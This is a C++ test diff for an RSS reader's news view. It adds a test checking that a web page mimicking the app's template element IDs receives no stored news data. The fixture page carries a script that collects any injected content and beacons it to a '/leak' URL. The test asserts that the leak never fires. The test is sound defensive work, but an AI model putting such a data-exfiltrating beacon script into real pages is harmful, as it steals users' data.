@@ -274,4 +274,66 @@ TEST_F(OrdinaryItem, RefusesOtherSchemesAndKeepsTheClipboard)
     EXPECT_EQ(q(QStringLiteral("SELECT news_isPreload FROM RSSNews WHERE news_id=%1").arg(gone)), QStringLiteral("0"));
 }
 
+// A web page that bears a template's name is a web page: no item of the store goes into it, the
+// list keeps its mode, and its script has nothing to send home.
+class LookAlikeTemplate : public ItemViewTest {
+protected:
+    void SetUp() override
+    {
+        ItemViewTest::SetUp();
+        if (IsSkipped() || HasFatalFailure())
+            return;
+        // Sends whatever of the store turns up in the page to its own site.
+        const QByteArray page =
+            "<html><head><title>web page</title></head><body>"
+            "<div id=\"ZT_Title01\">orig</div><div id=\"ZT_Des01\">orig</div><div id=\"ZT_Link01\">orig</div>"
+            "<div id=\"ZT_FontSize\">orig</div><div id=\"ZT_Waiting01\">orig</div><div id=\"ZT_Text1\">orig</div>"
+            "<script>var n = 0, t = setInterval(function () {"
+            " var seen = '', all = document.querySelectorAll('[id^=ZT_]');"
+            " for (var i = 0; i < all.length; i++) if (all[i].textContent !== 'orig') seen += all[i].id + '=' + all[i].textContent + ';';"
+            " if (document.title !== 'web page') seen += 'title=' + document.title;"
+            " if (seen) { clearInterval(t); new Image().src = '/leak?' + encodeURIComponent(seen); }"
+            " if (++n > 30) clearInterval(t); }, 100);</script></body></html>";
+        ASSERT_TRUE(site.write(QStringLiteral("site/HtmlPage01.htm"), page));
+        ASSERT_TRUE(site.write(QStringLiteral("site/HtmlPage02.htm"), page));
+        ASSERT_TRUE(site.write(QStringLiteral("site/secret.html"), "<html><body><p>secret page text</p></body></html>"));
+        if (!startServer())
+            GTEST_SKIP() << nginx.error().toStdString();
+        Item secret;
+        secret.title = QStringLiteral("Secret title");
+        secret.desc = QStringLiteral("secret description");
+        secret.link = url(QStringLiteral("secret.html"));
+        secretId = insertNews(channelId, secret);
+    }
+    int secretId = 0;
+};
+
+TEST_F(LookAlikeTemplate, WebPageOfATemplatesNameGetsNoItem)
+{
+    const struct {
+        const char* file;
+        const char* idName;
+    } cases[] = {{"HtmlPage01.htm", "newsid"}, {"HtmlPage02.htm", "id"}};
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.file);
+        Item item;
+        item.title = QStringLiteral("look-alike");
+        item.link = url(QStringLiteral("%1?%2=%3&type=1").arg(QLatin1String(c.file), QLatin1String(c.idName), QString::number(secretId)));
+        const int id = insertNews(channelId, item);
+        viewMode = newsviews::BROWSER_MODE_FULL_PAGE;
+        ASSERT_TRUE(show(id, newsviews::BROWSER_MODE_FULL_PAGE));
+        EXPECT_EQ(view()->LocationUrl(), item.link);
+        settleFor(3500);
+        EXPECT_EQ(viewMode, int(newsviews::BROWSER_MODE_FULL_PAGE));
+        EXPECT_EQ(view()->Browser()->title(), QStringLiteral("web page"));
+        EXPECT_EQ(evalInPage(QStringLiteral("Array.prototype.map.call(document.querySelectorAll('[id^=ZT_]'), function (e) {"
+                                            " return e.textContent; }).join(' ')"))
+                      .toString(),
+                  QStringLiteral("orig orig orig orig orig orig"));
+        const QString log = accessLog();
+        EXPECT_FALSE(log.contains(QLatin1String("/leak"))) << log.toStdString();
+        EXPECT_FALSE(log.contains(QLatin1String("/secret.html"))) << log.toStdString();
+    }
+}
+
 } // namespace
